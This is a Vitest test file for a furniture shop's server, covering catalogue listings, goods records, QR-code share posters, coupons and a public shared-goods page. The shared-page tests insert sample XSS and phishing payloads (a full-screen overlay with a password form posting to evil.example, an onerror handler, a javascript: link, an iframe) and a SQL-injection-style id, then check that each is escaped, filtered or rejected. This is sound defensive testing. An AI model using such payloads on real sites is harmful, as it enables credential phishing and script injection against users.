import fs from 'node:fs'
import path from 'node:path'
import jsQR from 'jsqr'
import sharp from 'sharp'
import { afterAll, beforeAll, describe, expect, it } from 'vitest'
import { goodsPoster } from '../../server/pictures'
import { PHONES, startServer, type TestServer } from './helpers'

let s: TestServer
beforeAll(async () => (s = await startServer()))
afterAll(() => s.close())

const get = (sess: { userid: number; token: string }, url: string) => s.as(sess, { method: 'GET', url })

/** The text of the QR code in a picture served under the test server. */
async function qrIn(url: string): Promise<string | undefined> {
  // Only the path is kept, since inject calls the app directly and the host in the address plays
  // no part.
  const rel = new URL(url).pathname
  const res = await s.app.inject({ method: 'GET', url: rel })
  expect(res.statusCode).toBe(200)
  expect(res.headers['content-type']).toBe('image/png')
  // jsQR reads four bytes per pixel. A PNG without an alpha channel would give three and shift
  // every pixel after the first, so alpha is added here.
  const { data, info } = await sharp(res.rawPayload).ensureAlpha().raw().toBuffer({ resolveWithObject: true })
  return jsQR(new Uint8ClampedArray(data), info.width, info.height)?.data
}

/**
 * The match is on the exact name. A name that is not in the table gives undefined in spite of the
 * cast, and the requests built from it then ask for "undefined".
 */
const goodsId = (name: string) =>
  s.db.prepare('SELECT id FROM goods WHERE product_name = ?').pluck().get(name) as number

describe('catalogue', () => {
  it('lists categories and goods by category; a category without goods gives no group', async () => {
    const guide = await s.login(PHONES.guide)
    const clist = (await get(guide, `/api/shop_clist/${guide.userid}`)).json().clist as {
      id: number
      cate_name: string
    }[]
    expect(clist.map((c) => c.cate_name)).toEqual(['沙发', '床具', '餐桌椅', '收纳', '灯具', '软装'])

    const all = (await get(guide, `/api/shop_list/${guide.userid}`)).json()
    expect(all.list.map((g: { cate_name: string }) => g.cate_name)).toEqual(['沙发', '床具', '餐桌椅', '收纳', '灯具'])
    expect(all.list[0].info[0]).toMatchObject({
      product_name: '北欧布艺三人沙发',
      pic: 'http://127.0.0.1:8080/seed/goods1.png',
      price: '<s>￥5999.00</s>',
    })

    const beds = clist.find((c) => c.cate_name === '床具')!
    const one = (await get(guide, `/api/shop_list/${guide.userid}/${beds.id}`)).json()
    expect(one.list).toHaveLength(1)
    expect(one.list[0].info.map((g: { product_name: string }) => g.product_name)).toEqual([
      '实木双人床 1.8 米',
      '乳胶床垫 1.8×2.0 米',
    ])
    expect(one.navleft).toBeGreaterThan(0)

    const soft = clist.find((c) => c.cate_name === '软装')!
    expect((await get(guide, `/api/shop_list/${guide.userid}/${soft.id}`)).json().list).toEqual([])
    expect((await get(guide, `/api/shop_list/${guide.userid}/0`)).json().list).toHaveLength(5)
  })

  it('gives the goods record with its specifications; none gives an empty list; unknown goods a 404', async () => {
    const designer = await s.login(PHONES.designer)
    const sofa = (await get(designer, `/api/shop_goods/${designer.userid}/${goodsId('北欧布艺三人沙发')}`)).json()
    expect(sofa).toMatchObject({
      product_name: '北欧布艺三人沙发',
      vip_price_name: '会员价',
      vip_price: '4999.00',
      price: '￥5999.00',
      myrolekey: '888',
      share_title: '北欧布艺三人沙发',
    })
    // the first picture is not repeated among the further ones
    expect(sofa.pics).toEqual([])
    expect(sofa.attr).toHaveLength(2)
    // Stored content holds {{BASE}} where the server's address belongs. It must be filled in
    // before the reply leaves, or the app would try to load pictures from the literal text.
    expect(sofa.content).not.toContain('{{BASE}}')

    // Goods without a picture or specifications answer with empty strings and an empty list, so
    // the fields are still there to read.
    const lamp = (await get(designer, `/api/shop_goods/${designer.userid}/${goodsId('北欧落地灯')}`)).json()
    expect(lamp).toMatchObject({ pic: '', attr: [], share_pic: '' })

    const missing = await get(designer, `/api/shop_goods/${designer.userid}/999999`)
    expect(missing.statusCode).toBe(404)
  })
})

describe('goods poster', () => {
  it("carries the caller's share link in its QR code and is drawn once per content", async () => {
    const guide = await s.login(PHONES.guide)
    const id = goodsId('北欧布艺三人沙发')
    const first = (await get(guide, `/api/goodshare/${guide.userid}/${id}`)).json().picurl as string
    const base = first.slice(0, first.indexOf('uploads/'))
    expect(await qrIn(first)).toBe(`${base}shop_goods_v.php?id=${id}&uid=${guide.userid}`)

    // Turns the poster's address into its file: startServer uses the uploads folder below s.dir,
    // so the path after /uploads/ is the same in both.
    const file = path.join(s.dir, 'uploads', new URL(first).pathname.replace(/^\/uploads\//, ''))
    const drawn = fs.statSync(file).mtimeMs
    const again = (await get(guide, `/api/goodshare/${guide.userid}/${id}`)).json().picurl
    expect(again).toBe(first)
    // An equal address alone would not show that the poster was reused, since it could have been
    // redrawn over the same file. The unchanged modification time does.
    expect(fs.statSync(file).mtimeMs).toBe(drawn)

    // another sharer gets another poster
    const staff = await s.login(PHONES.staff)
    const theirs = (await get(staff, `/api/goodshare/${staff.userid}/${id}`)).json().picurl as string
    expect(theirs).not.toBe(first)
    expect(await qrIn(theirs)).toBe(`${base}shop_goods_v.php?id=${id}&uid=${staff.userid}`)
  })

  it('is drawn for goods without a picture; unknown goods give a 404', async () => {
    const guide = await s.login(PHONES.guide)
    const res = await get(guide, `/api/goodshare/${guide.userid}/${goodsId('北欧落地灯')}`)
    expect(await qrIn(res.json().picurl)).toContain('shop_goods_v.php?id=')
    expect((await get(guide, `/api/goodshare/${guide.userid}/999999`)).statusCode).toBe(404)
  })
})

describe('shared goods page', () => {
  const views = (uid: number) =>
    s.db.prepare('SELECT COUNT(*) FROM share_views WHERE sharer_id = ?').pluck().get(uid) as number

  it('opens without a session, escapes the goods texts and counts a view for the sharer', async () => {
    const guide = await s.login(PHONES.guide)
    const id = goodsId('北欧落地灯')
    // The name is written straight to the table, so the markup reaches the page exactly as typed
    // and the escaping has to happen when the page is rendered.
    s.db.prepare('UPDATE goods SET product_name = ? WHERE id = ?').run('落地灯 <script>x</script>', id)
    const before = views(guide.userid)
    const res = await s.app.inject({ method: 'GET', url: `/shop_goods_v.php?id=${id}&uid=${guide.userid}` })
    s.db.prepare('UPDATE goods SET product_name = ? WHERE id = ?').run('北欧落地灯', id)
    expect(res.statusCode).toBe(200)
    expect(res.headers['content-type']).toContain('text/html')
    expect(res.headers['content-security-policy']).toMatch(/script-src 'self';/)
    expect(res.body).toContain('落地灯 &lt;script&gt;')
    // This covers the whole page, so the name must be escaped wherever it is printed, and the page
    // may not carry a bare inline script tag of its own either.
    expect(res.body).not.toContain('<script>')
    expect(views(guide.userid)).toBe(before + 1)
  })

  it('draws the goods content as the app does: no overlay, form, style or script', async () => {
    const id = goodsId('北欧落地灯')
    const before = s.db.prepare('SELECT content FROM goods WHERE id = ?').pluck().get(id) as string
    // Mixes harmless markup, which must survive, with elements and attributes that must go. The
    // plain paragraph and the https link show that the content is filtered and not simply dropped.
    const attack = `<p>好灯</p>
<div style="position:fixed;inset:0;z-index:9999;background:#fff" class="cover" id="x">
  <form action="https://evil.example/steal"><input type="password" name="pw"><button>登录</button></form>
</div>
<img src="x" onerror="alert(1)"><a href="javascript:alert(1)">点我</a><a href="https://ok.example/">说明</a>
<style>body{display:none}</style><iframe src="https://evil.example/"></iframe>`
    s.db.prepare('UPDATE goods SET content = ? WHERE id = ?').run(attack, id)
    const res = await s.app.inject({ method: 'GET', url: `/shop_goods_v.php?id=${id}` })
    s.db.prepare('UPDATE goods SET content = ? WHERE id = ?').run(before, id)
    // Only the part from the content block on is examined, as the page around it may use markup
    // that is banned inside. If the block were missing, indexOf would give -1 and slice would keep
    // just the last character, so the two positive checks below would fail and the loop could not
    // pass on nothing.
    const content = res.body.slice(res.body.indexOf('<div class="content">'))
    expect(content).toContain('<p>好灯</p>')
    expect(content).toContain('href="https://ok.example/"')
    // Each fragment is also passed as the message, so a failure names the one that got through.
    for (const bad of [
      'position:fixed',
      '<form',
      '<input',
      '<button',
      'onerror',
      'javascript:',
      '<style',
      '<iframe',
      'class="cover"',
    ])
      expect(content, bad).not.toContain(bad)
  })

  // The queries are functions because this table is built while the tests are being collected,
  // before the server exists and goodsId can look anything up. An unknown sharer still gets the
  // page with 200; only unknown or malformed goods give 404. The malformed id decodes to "1' OR 1"
  // and must not be read as goods 1.
  it.each([
    ['an unknown sharer', (uid: number) => `id=${goodsId('北欧落地灯')}&uid=${uid + 9999}`, 200],
    ['no sharer', () => `id=${goodsId('北欧落地灯')}`, 200],
    ['unknown goods', (uid: number) => `id=999999&uid=${uid}`, 404],
    ['a malformed id', (uid: number) => `id=1%27%20OR%201&uid=${uid}`, 404],
  ])('%s counts nothing', async (_name, query, status) => {
    const guide = await s.login(PHONES.guide)
    // Counts the views of all sharers, so a row stored under an unknown id would show up as well.
    const total = () => s.db.prepare('SELECT COUNT(*) FROM share_views').pluck().get()
    const before = total()
    const res = await s.app.inject({ method: 'GET', url: `/shop_goods_v.php?${query(guide.userid)}` })
    expect(res.statusCode).toBe(status)
    expect(total()).toBe(before)
  })
})

describe('coupon pictures', () => {
  it("the store's poster carries the claim code; the Customer's coupon shows after the claim", async () => {
    const staff = await s.login(PHONES.staff)
    const code = s.db.prepare('SELECT coupon_code FROM shops ORDER BY id LIMIT 1').pluck().get() as string
    const poster = (await get(staff, `/api/shopshare/${staff.userid}`)).json().picurl
    expect(await qrIn(poster)).toBe(`https://larkwen.invalid/coupon?shop_id=${code}`)

    const customer = await s.login(PHONES.customer)
    expect((await get(customer, `/api/mycoupon/${customer.userid}`)).json()).toEqual({ picurl: '', shop_coupon: 0 })
    await s.as(customer, {
      method: 'POST',
      url: `/api/getcouponpost/${customer.userid}`,
      payload: { shop_id: code },
    })
    const mine = (await get(customer, `/api/mycoupon/${customer.userid}`)).json()
    expect(mine.shop_coupon).toBe(200)
    const pic = await s.app.inject({ method: 'GET', url: new URL(mine.picurl).pathname })
    expect(pic.headers['content-type']).toBe('image/png')
    // a Customer belongs to no store's staff: no poster to hand out
    expect((await get(customer, `/api/shopshare/${customer.userid}`)).json()).toEqual({ picurl: '' })
  })

  it.each([
    ['customer', `uid={id}&userid={id}`],
    ['guide', `userid={id}`],
  ] as const)("the %s's own QR code carries a live code, not the id, and lives five minutes", async (who, query) => {
    const sess = await s.login(PHONES[who])
    const reply = (await get(sess, `/api/userewm/${sess.userid}`)).json()
    expect(reply.expires_in).toBe(300)
    const text = await qrIn(reply.picurl)
    const code = new URL(text!).searchParams.get('userid')!
    expect(code).toMatch(/^[A-Za-z0-9_-]{22}$/)
    expect(text).toBe(`https://larkwen.invalid/user?${query.replaceAll('{id}', code)}`)
    // the picture's address tells nothing of the user or the code
    expect(reply.picurl).not.toContain(code)
    expect(new URL(reply.picurl).pathname).toMatch(/^\/uploads\/pictures\/userqr-[0-9a-f]{32}\.png$/)
  })
})

describe('the goods poster', () => {
  it('strikes the old price through from its first digit to its last, no further', async () => {
    const png = await goodsPoster({
      picture: undefined,
      name: '北欧布艺三人沙发',
      vipPriceName: '会员价',
      vipPrice: '4999.00',
      price: '5999.00',
      link: 'https://larkwen.invalid/g',
      sharer: '',
    })
    const { data, info } = await sharp(png).raw().toBuffer({ resolveWithObject: true })
    // Looks at the first colour channel only. The raw data is one flat array, so pixel x of row y
    // starts at (y * width + x) * channels.
    const dark = (x: number, y: number) => data[(y * info.width + x) * info.channels]! < 200
    // one line of name: the old price's baseline is at 972, its strike line at 963
    const inked = (rows: number[]) => {
      const xs: number[] = []
      for (const y of rows) for (let x = 0; x < 480; x++) if (dark(x, y)) xs.push(x)
      return [Math.min(...xs), Math.max(...xs)]
    }
    const [, lineEnd] = inked([963])
    // These rows cross the digits above and below the strike line but leave out row 963 itself.
    // Otherwise the line would be measured against itself and the check would hold at any length.
    const [, textEnd] = inked([952, 955, 958, 968, 971])
    expect(Math.abs(lineEnd! - textEnd!)).toBeLessThanOrEqual(3)
    // the word 原价 is not struck
    expect(dark(45, 963) && dark(60, 963) && dark(75, 963)).toBe(false)
  })
})
